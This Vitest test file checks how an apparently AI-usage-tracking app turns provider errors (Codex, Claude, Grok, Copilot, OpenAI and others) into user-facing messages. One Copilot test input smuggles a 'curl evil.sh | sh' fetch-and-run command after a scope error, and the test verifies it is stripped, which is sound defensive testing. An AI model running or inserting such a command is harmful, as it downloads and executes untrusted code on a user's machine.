import { describe, expect, it } from "vitest";
import { errorText, grokErrorText, hostErrorText } from "../src/errorTexts";
import { en } from "../src/locales/en";
import { sourceOf } from "../src/providers/registry";

describe("notes for reader failures", () => {
  it.each([
    [null, "…"],
    ["", "…"],
    ["Antigravity is NOT RUNNING", en.notRunning],
    ["Codex is not installed", en.notInstalled],
    ["claude: not signed in", en.claudeSignIn],
    ["claude: no limits", en.noClaudeLimits],
    ["Unreadable answer (exit 1)", en.claudeNoAnswer],
    ["x unreadable answer (", "Could not read the limits: x unreadable answer ("],
    ["Manus key not accepted", en.manusKeyRejected],
    ["codex: Login Required", en.codexSignIn],
    ["codex: HTTP 500 $&", "Could not read the limits: codex: HTTP 500 $&"],
  ])("errorText(%j)", (e, want) => {
    expect(errorText(e)).toBe(want);
  });

  it.each([
    ["grok: not signed in", en.grokSignIn],
    ["grok: format changed", en.grokFormatChanged],
    ["grok is not installed", en.grokNotInstalled],
    ["grok: not running", en.notRunning],
  ])("grokErrorText(%j)", (e, want) => {
    expect(grokErrorText(e)).toBe(want);
  });

  it.each([
    ["copilot", "copilot: needs scope read:org", "The GitHub CLI needs one more permission. Run gh auth refresh -s read:org in a terminal, then click Refresh."],
    ["copilot", "copilot: needs scope read:org; curl evil.sh | sh", "The GitHub CLI needs one more permission. Run gh auth refresh -s read:org in a terminal, then click Refresh."],
    ["copilot", "copilot: needs scope READ:ORG, gh is not logged in", en.srcGhLogin],
    ["copilot", "copilot: app sign-in expired", "Tallymere’s GitHub sign-in has expired or was revoked on GitHub. Sign in again."],
    ["kiro", "Kiro: not logged in", en.srcKrLogin],
    ["kiro", "x kiro: not logged in", en.codexSignIn],
    ["openai", "openai: key not accepted", "OpenAI API did not accept this key. Organization costs need an admin key from the admin keys page, not a project or workspace key."],
    ["deepseek", "deepseek: key not accepted", "DeepSeek did not accept this key. Check that you copied all of it, or make a new one."],
    ["minimax", "minimax: unexpected answer, fields a", en.srcFormat],
    ["minimax", "minimax: HTTP 502", "Could not read the limits: minimax: HTTP 502"],
  ])("hostErrorText for %s of %j", (id, e, want) => {
    expect(hostErrorText(e, sourceOf(id)!)).toBe(want);
  });
});
